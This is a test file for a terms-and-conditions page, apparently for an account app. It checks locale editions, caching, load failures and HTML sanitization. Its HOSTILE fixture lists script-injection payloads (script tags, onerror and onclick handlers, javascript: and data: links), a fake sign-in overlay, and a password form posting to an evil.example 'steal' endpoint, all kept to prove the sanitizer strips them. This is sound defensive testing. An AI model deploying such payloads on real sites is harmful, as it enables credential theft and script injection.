/*
 * Checks which edition of the conditions of use is requested, how long it is reused, and what
 * remains of its HTML once shown. Some tests let the page ask the simulated gateway; others put a
 * document straight into the shared query cache, which gives full control over the markup. The
 * cache is emptied before each test, as both approaches depend on what it holds.
 */
import { screen, waitFor } from '@testing-library/react';
import { contentWithHierarchyQueryKey, sharedQueryCache } from '../../../shared-utils';
import {
  LOAD_FAILED_PAGE_ERROR,
  renderAccountPage,
  resetSharedCache,
} from '../../testing/renderAccountPage';
import { TermsAndConditionsPage } from './TermsAndConditionsPage';

// Without this, a document cached for the account by an earlier test would be shown and no request
// would be sent.
beforeEach(resetSharedCache);

/**
 * Each entry tries one way for a document to act beyond its text, next to a harmless heading and
 * link that must survive. The handlers and scripts would set window.__hostile if they ran.
 */
const HOSTILE = [
  '<h2 class="kelto-hs-header-contents" id="root">Conditions</h2>',
  '<p>Read <a href="https://www.velmora.example/help">the help pages</a>.</p>',
  '<script>window.__hostile = "script"</script>',
  '<img src="x" onerror="window.__hostile = \'handler\'">',
  '<p onclick="window.__hostile = \'click\'" style="color:red">Tap me</p>',
  '<style>body { display: none }</style>',
  '<div style="position:fixed;inset:0;z-index:9999;background:white">Fake sign-in</div>',
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Go</button></form>',
  '<a href="javascript:window.__hostile=\'link\'">Script link</a>',
  '<a href="data:text/html,<script>alert(1)</script>">Data link</a>',
  '<iframe src="https://evil.example"></iframe><object data="https://evil.example/x"></object>',
].join('');

/** Renders the page over a cached document, so that no gateway is asked. */
function renderDocument(content: string | undefined) {
  // The key has to carry the test account's id, A1, or the page would miss the entry and ask the
  // gateway. Undefined content leaves the content record out altogether, which is a different case
  // from an empty text.
  sharedQueryCache.setQueryData(contentWithHierarchyQueryKey('A1'), {
    contentWithHierarchy: content === undefined ? {} : { content: { content } },
  });
  return renderAccountPage(<TermsAndConditionsPage />);
}

describe('TermsAndConditionsPage', () => {
  // The cases show that the app's locale and the document's can differ: es-MX asks for the Spanish
  // edition in es-ES, and zh-CN ends at the US edition in en-US.
  it.each([
    ['en-US', 'Published/USVelmora', 'en-US'],
    ['es-MX', 'Published/ESVelmora', 'es-ES'],
    ['fr-FR', 'Published/FRVelmora', 'fr-FR'],
    ['it-IT', 'Published/ITVelmora', 'it-IT'],
    ['zh-CN', 'Published/USVelmora', 'en-US'],
  ])('asks in %s for the %s edition in %s and shows it', async (locale, layer, contentLocale) => {
    const { shell } = renderAccountPage(<TermsAndConditionsPage />, { locale });
    expect(await screen.findByRole('heading', { name: 'Conditions of use' })).toBeInTheDocument();
    // Layer and locale occur twice in the request, in the list and in the hierarchy key, and both
    // places must agree. Comparing the whole list also proves that one request was enough.
    expect(shell.proxyRequests.map((request) => [request.url, request.data])).toEqual([
      [
        'getContentWithHierarchy',
        {
          accountId: 'A1',
          payload: {
            guid: 'G2ENRER7YYH4RE58',
            layersAndLocales: [{ layer, locale: contentLocale }],
            hierarchyKey: { guid: 'GTAV4UQRT8GRA43Z', layer, locale: contentLocale },
            statuses: ['Released', 'Live'],
          },
        },
      ],
    ]);
  });

  it('asks once per account while the document is fresh', async () => {
    const first = renderAccountPage(<TermsAndConditionsPage />);
    await screen.findByRole('heading', { name: 'Conditions of use' });
    first.unmount();
    // The second render has a shell of its own but shares the cache, so its empty request list
    // shows that the document came from there.
    const second = renderAccountPage(<TermsAndConditionsPage />);
    expect(await screen.findByRole('heading', { name: 'Conditions of use' })).toBeInTheDocument();
    expect(first.shell.proxyRequests).toHaveLength(1);
    expect(second.shell.proxyRequests).toHaveLength(0);
  });

  it('keeps nothing of a hostile document that could run, style, overlay, ask or pose as the app', async () => {
    const { container } = renderDocument(HOSTILE);
    // The class must survive sanitizing, because the page's style finds the document's headings by
    // it.
    expect(await screen.findByRole('heading', { name: 'Conditions' })).toHaveClass(
      'kelto-hs-header-contents',
    );
    // jsdom runs no handler at all: that nothing of the document runs is a browser test's to show.
    expect(
      container.querySelectorAll(
        'script, style, form, input, button, iframe, object, [id], [style], [onerror], [onclick]',
      ),
    ).toHaveLength(0);
    // What an overlay said stays as plain text in the flow of the document.
    expect(screen.getByText('Fake sign-in')).not.toHaveAttribute('style');
    // Read as tuples so that text, target and attributes are compared together and in document
    // order; a link too many or too few fails as well.
    const links = [...container.querySelectorAll('a')].map((a) => [
      a.textContent,
      a.getAttribute('href'),
      a.getAttribute('target'),
      a.getAttribute('rel'),
    ]);
    // Links with a javascript: or data: address keep their text but lose the href, which
    // getAttribute reports as null. The https link keeps its address and opens in a new tab.
    expect(links).toEqual([
      ['the help pages', 'https://www.velmora.example/help', '_blank', 'noopener noreferrer'],
      ['Script link', null, '_blank', 'noopener noreferrer'],
      ['Data link', null, '_blank', 'noopener noreferrer'],
    ]);
    // The heading came with the id "root"; had it stayed, a lookup of that id in the app would
    // find the document's element.
    expect(document.getElementById('root')).toBeNull();
  });

  it('raises the failure page with its reload when the document fails to load', async () => {
    const { shell } = renderAccountPage(<TermsAndConditionsPage />, {
      token: 'tester;http=getContentWithHierarchy:500',
    });
    // The last error message counts, since the page may send more than one before it settles.
    await waitFor(() =>
      expect(shell.sent('kelto-app-shell/showError').at(-1)?.payload).toEqual(
        LOAD_FAILED_PAGE_ERROR,
      ),
    );
  });

  // Both cases reach the parser as an empty text: the first is one already, the second is replaced
  // because it is not a string.
  it.each([
    ['an empty document', ''],
    ['a payload without one', undefined],
  ])('shows an empty page for %s', async (_, content) => {
    const { container, shell } = renderDocument(content);
    // The text container must be there and empty, which tells an empty document from a page that
    // is still loading.
    await waitFor(() => expect(container.querySelector('[qor-text]')).toBeInTheDocument());
    expect(container.querySelector('[qor-text]')).toBeEmptyDOMElement();
    // Having no text is not a failed load, so the failure page must stay away.
    expect(shell.sent('kelto-app-shell/showError')).toEqual([]);
  });
});
